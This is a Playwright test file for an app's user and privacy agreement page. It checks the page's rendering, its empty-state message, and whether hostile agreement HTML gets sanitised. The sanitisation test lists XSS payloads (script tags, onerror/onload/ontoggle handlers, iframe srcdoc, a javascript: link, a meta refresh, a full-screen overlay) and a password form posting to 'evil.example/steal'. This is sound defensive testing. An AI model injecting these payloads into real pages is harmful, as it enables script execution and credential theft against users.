import { test, expect } from './fixtures'

const AGREEMENT = '/#/pages/loginMoudel/agreement/agreement'

test.describe('agreement page', () => {
  for (const [type, title, key, text] of [
    ['user', '用户协议', 'yhxy', '这是用户协议的正文。'],
    ['privacy', '隐私协议', 'yszc', '这是隐私政策的正文。'],
  ] as const) {
    test(`type=${type} shows "${title}" and its text`, async ({ page, mock }) => {
      await mock.set({ config: { [key]: `<h3>${title}</h3><p>${text}</p><ul><li>第一条</li></ul>` } })
      await page.goto(`${AGREEMENT}?type=${type}`)
      await expect(page.locator('.nav-title')).toHaveText(title)
      await expect(page).toHaveTitle(title)
      await expect(page.getByText(text)).toBeVisible()
      await expect(page.getByText('第一条')).toBeVisible()
    })
  }

  test('an empty agreement reads 暂无协议内容', async ({ page, mock }) => {
    await mock.set({ config: { yszc: '' } })
    await page.goto(AGREEMENT)
    await expect(page.locator('.nav-title')).toHaveText('隐私协议')
    await expect(page.getByText('暂无协议内容')).toBeVisible()
  })

  test('a hostile agreement text runs no script and covers nothing', async ({ page, mock }) => {
    const dialogs: string[] = []
    page.on('dialog', (d) => {
      dialogs.push(d.message())
      void d.dismiss()
    })
    const hostile = [
      '<p>正常条款</p>',
      '<script>window.__pwned = "script"; alert("script")</script>',
      '<img src="/nothing-here.png" onerror="window.__pwned = \'onerror\'; alert(\'onerror\')">',
      '<svg onload="window.__pwned = \'svg\'"><circle r="4"/></svg>',
      '<iframe srcdoc="<script>parent.__pwned = \'iframe\'</script>"></iframe>',
      '<details open ontoggle="window.__pwned = \'toggle\'"><summary>摘要</summary></details>',
      '<meta http-equiv="refresh" content="0;url=about:blank">',
      '<form action="https://evil.example/steal"><input name="pwd"><button>提交</button></form>',
      '<a id="evil-link" href="javascript:window.__pwned=\'link\'">点我</a>',
      '<div style="position:fixed;left:0;top:0;width:100vw;height:100vh;z-index:99999;background:red">遮罩</div>',
    ].join('')
    await mock.set({ config: { yhxy: hostile } })
    await page.goto(`${AGREEMENT}?type=user`)
    await expect(page.getByText('正常条款')).toBeVisible()

    const content = page.locator('[data-test="agreement-content"]')
    // The link leads nowhere, so the tap below cannot start a script later either.
    await expect(content.getByText('点我')).not.toHaveAttribute('href', /javascript:/i)
    await page.getByText('点我').click()
    // A broken picture has fired its error event by the time it counts as complete.
    await expect.poll(() => content.locator('img').evaluateAll((imgs) => imgs.every((i) => (i as HTMLImageElement).complete))).toBe(true)

    expect(dialogs).toEqual([])
    expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned)).toBeUndefined()
    await expect(page).toHaveURL(/agreement\?type=user$/)
    await expect(content.locator('script, iframe, svg, form, input, meta')).toHaveCount(0)
    // The would-be cover stays inside the text: the navigation bar is still what a tap at the top hits.
    const topHit = await page.evaluate(() => document.elementFromPoint(187, 22)?.closest('.nav-bar') != null)
    expect(topHit).toBe(true)
  })
})
